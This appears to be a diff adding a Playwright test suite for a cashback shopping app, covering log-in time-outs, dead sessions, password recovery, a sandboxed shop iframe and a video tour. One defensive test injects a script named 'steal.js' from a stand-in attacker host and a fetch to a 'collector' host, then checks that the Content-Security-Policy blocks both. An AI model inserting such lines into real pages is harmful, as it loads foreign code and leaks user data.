@@ -1,0 +1,179 @@
+// What the member must never be left with: a request that waits for ever, a dead session, a
+// success shown as a failure, a shop page that takes over the app, a tour stopped by its video.
+import type { Page } from 'playwright-core';
+
+import { expectAccessible } from './axe';
+import {
+  APP_URL,
+  closeBrowser,
+  DEMO,
+  openPage,
+  origin,
+  REQUEST_TIMEOUT_MS,
+  requestsTo,
+  screenshot,
+  STAND_IN,
+  standIn,
+  storedUser,
+  takeFaults,
+  until,
+} from './harness';
+
+afterAll(closeBrowser);
+beforeEach(() => standIn.reset());
+
+async function openLogin(page: Page) {
+  await page.getByRole('button', { name: 'Confirmar' }).click();
+  await page.getByRole('button', { name: 'Entra' }).click();
+  await page.getByRole('textbox', { name: 'Correo electrónico' }).fill(DEMO.email);
+  await page.getByRole('textbox', { name: 'Contraseña' }).fill(DEMO.password);
+}
+
+describe('requests end', () => {
+  it('a log-in that gets no answer fails after the time-out, and the button works again', async () => {
+    const { page, context } = await openPage();
+    await openLogin(page);
+    await standIn.override('/api/mobile_login', { delayMs: REQUEST_TIMEOUT_MS + 20_000 }, { times: 1 });
+    const login = page.getByRole('button', { name: 'Entra' });
+    await login.click();
+    await until(async () => (await login.getAttribute('aria-disabled')) === 'true', 2000);
+    await page.getByText('Usuario o contraseña no válidos.').waitFor({ timeout: REQUEST_TIMEOUT_MS + 5000 });
+    expect(await login.getAttribute('aria-disabled')).not.toBe('true');
+    await until(async () => (await requestsTo('/api/mobile_login'))[0]?.abandoned === true);
+    await screenshot(page, 'lifecycle-login-timed-out');
+
+    await login.click();
+    await page.getByRole('tab', { name: /^Buscar/ }).waitFor();
+    await context.close();
+  }, REQUEST_TIMEOUT_MS + 30_000);
+
+  it('a screen that is left ends its request', async () => {
+    const signoutCode = await standIn.session('es');
+    const { page, context } = await openPage({ user: { url: origin('es'), signout_code: signoutCode, country_code: 'es_ES' } });
+    await page.getByRole('tab', { name: /^Buscar/ }).waitFor();
+    await standIn.override('/api/mobile_balance', { delayMs: 20_000 }, { times: 1 });
+    await page.getByRole('tab', { name: /^Saldo/ }).click();
+    await until(async () => (await requestsTo('/api/mobile_balance')).length === 1);
+    await page.getByRole('tab', { name: /^Ayuda/ }).click();
+    await until(async () => (await requestsTo('/api/mobile_balance'))[0].abandoned);
+    await context.close();
+  });
+});
+
+describe('a dead session', () => {
+  it('stored from an earlier run ends at start: the country choice, once, with the country kept', async () => {
+    const { page, context } = await openPage({
+      locale: 'it-IT',
+      user: { url: origin('it'), signout_code: 'cancelled-elsewhere', country_code: 'it_IT' },
+    });
+    await page.getByRole('button', { name: 'Conferma' }).waitFor();
+    expect(await storedUser(page)).toEqual({ url: '', signout_code: '', country_code: 'it_IT' });
+    const sent = (await standIn.requests()).length;
+    await page.waitForTimeout(1000);
+    expect(await standIn.requests()).toHaveLength(sent);
+    expect(await requestsTo('/api/mobile_widget_list')).toHaveLength(1);
+    await screenshot(page, 'lifecycle-dead-session');
+    await expectAccessible(page);
+
+    // The next start asks for the country again, and nothing is sent for the dead session.
+    await page.reload();
+    await page.getByRole('button', { name: 'Conferma' }).waitFor();
+    expect(await standIn.requests()).toHaveLength(sent);
+    await context.close();
+  });
+});
+
+describe('a success is a success', () => {
+  it.each([
+    ['an empty 200', { status: 200 }],
+    ['a 204', { status: 204 }],
+  ])('password recovery answered with %s says the mail was sent', async (_case, response) => {
+    const { page, context } = await openPage();
+    await openLogin(page);
+    await page.getByRole('link', { name: 'Olvidé mi contraseña' }).click();
+    await standIn.override('/api/mobile_forgot_password', response);
+    await page.getByRole('button', { name: 'Recuperar mi contraseña' }).click();
+    await page.getByText('Se ha enviado una nueva contraseña a tu email.').waitFor();
+    expect(await page.getByText('Usuario no válido').count()).toBe(0);
+    await context.close();
+  });
+});
+
+describe('the shop page in the browser', () => {
+  it('runs its scripts in a sandbox that cannot navigate the app, under a policy that refuses foreign code', async () => {
+    const signoutCode = await standIn.session('es');
+    const { page, context } = await openPage({ user: { url: origin('es'), signout_code: signoutCode, country_code: 'es_ES' } });
+    await page.getByRole('tab', { name: /^Buscar/ }).waitFor();
+
+    // A shop page that tries to take the app's page over.
+    await standIn.override('/shop/101', {
+      status: 200,
+      contentType: 'text/html; charset=utf-8',
+      text: `<!doctype html><html lang="es"><body><p id="state">sin scripts</p><script>
+        document.getElementById('state').textContent = 'scripts activos';
+        try { top.location.href = 'https://example.invalid/'; } catch (error) { document.body.append('navegación bloqueada'); }
+      </script></body></html>`,
+    });
+    await page.getByRole('button', { name: /^Lino & Lana/ }).click();
+    await page.getByRole('button', { name: 'Visitar' }).click();
+    const frame = page.locator('iframe[title="Tienda"]');
+    await frame.waitFor();
+    expect((await frame.getAttribute('sandbox'))?.split(' ').sort()).toEqual([
+      'allow-forms',
+      'allow-popups',
+      'allow-same-origin',
+      'allow-scripts',
+    ]);
+    await page.frameLocator('iframe[title="Tienda"]').getByText('scripts activos').waitFor();
+    await page.getByText('Cashback Activado').waitFor();
+    expect(page.url()).toBe(APP_URL);
+    await screenshot(page, 'lifecycle-shop-sandboxed');
+
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+    expect(policy).toContain(`connect-src 'self' ${STAND_IN}`);
+    // A script or a request to anywhere the build does not name is refused.
+    await page.evaluate(() => {
+      const script = document.createElement('script');
+      script.src = 'https://scripts.example.invalid/steal.js';
+      document.head.append(script);
+      return fetch('https://collector.example.invalid/').catch(() => undefined);
+    });
+    const refused: string[] = [];
+    await until(async () => {
+      refused.push(...takeFaults());
+      return refused.length >= 2;
+    });
+    expect(refused.sort()).toEqual([
+      expect.stringMatching(/^Content-Security-Policy: connect-src blocked https:\/\/collector\.example\.invalid\//),
+      expect.stringMatching(/^Content-Security-Policy: script-src-elem blocked https:\/\/scripts\.example\.invalid\/steal\.js/),
+    ]);
+    await context.close();
+  });
+});
+
+describe('the tour in the browser', () => {
+  it('goes on with the slides\' pictures when its videos cannot play, and nothing escapes', async () => {
+    await standIn.override('/uploads/funnel_video_1.mp4', { status: 200, contentType: 'text/html', text: '<html><body>Not a video</body></html>' });
+    await standIn.override('/uploads/funnel_video_2.mp4', { status: 200, contentType: 'video/mp4', text: 'garbage, not H.264' });
+    await standIn.override('/uploads/funnel_video_3.mp4', { status: 404, contentType: 'text/html', text: '<h1>Not found</h1>' });
+    const { page, context } = await openPage();
+    await page.getByRole('button', { name: 'Confirmar' }).click();
+    await page.getByRole('button', { name: 'Regístrate' }).click();
+    await page.getByRole('textbox', { name: 'Correo electrónico' }).fill('tour@tindaro.test');
+    await page.getByRole('textbox', { name: 'Contraseña' }).fill('secreto');
+    await page.getByRole('checkbox', { name: 'He leído y acepto las Condiciones legales y la Política de privacidad' }).click();
+    await page.getByRole('button', { name: 'Crear una cuenta tindaro' }).click();
+    await page.getByRole('button', { name: 'Comenzar Tour' }).click();
+
+    for (const [step, label] of ['Siguiente', 'Siguiente', 'Aquí tienes tus 3€'].entries()) {
+      const picture = page.locator(`img[src="${origin('es')}/uploads/funnel_slide_${step + 1}.png"]`);
+      await picture.first().waitFor({ state: 'attached' });
+      await page.waitForTimeout(600);
+      await screenshot(page, `lifecycle-tour-no-video-${step + 1}`);
+      await page.getByRole('button', { name: label, exact: true }).click();
+    }
+    await page.getByRole('button', { name: 'Empezar ahora' }).click();
+    await page.getByRole('tab', { name: /^Buscar/ }).waitFor();
+    await context.close();
+  });
+});
